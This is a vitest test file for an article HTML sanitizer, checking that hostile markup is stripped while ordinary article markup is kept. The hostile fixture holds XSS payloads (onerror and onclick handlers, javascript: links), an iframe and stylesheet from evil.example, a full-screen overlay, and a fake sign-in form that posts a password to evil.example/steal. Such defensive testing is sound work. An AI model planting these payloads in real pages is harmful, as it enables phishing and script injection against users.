import { expect, test } from 'vitest';
import { sanitizeArticle } from './articleHtml';

function shown(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = sanitizeArticle(html);
  return holder;
}

test('a hostile article loses what could restyle, cover or imitate the window', () => {
  const body = shown(`
    <style>body { background: red }</style>
    <div style="position:fixed;inset:0;z-index:9999" class="shell" id="app">cover</div>
    <form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>
    <p onclick="alert(1)">text <a href="javascript:alert(1)">bad</a></p>
    <svg><style>*{}</style></svg><iframe src="https://evil.example"></iframe>
    <link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" content="0">
    <img src="x" onerror="alert(1)" data-x="1">
  `);
  expect(body.querySelectorAll('style, form, input, button, svg, iframe, link, meta')).toHaveLength(
    0,
  );
  expect(
    body.querySelectorAll('[style], [class], [id], [onclick], [onerror], [data-x]'),
  ).toHaveLength(0);
  expect(body.querySelector('a')?.getAttribute('href')).toBeNull();
  // The words themselves survive: only the markup around them goes.
  expect(body.textContent).toContain('cover');
  expect(body.textContent).toContain('Sign in');
});

test('article markup is kept as written', () => {
  const html =
    '<h2>News</h2><p>A <strong>bold</strong> <em>move</em> and a <a href="https://example.org/a" title="more">link</a>.</p>' +
    '<ul><li>one</li></ul><blockquote>quoted</blockquote><img src="https://example.org/p.png" alt="picture">' +
    '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>';
  expect(sanitizeArticle(html)).toBe(html);
});
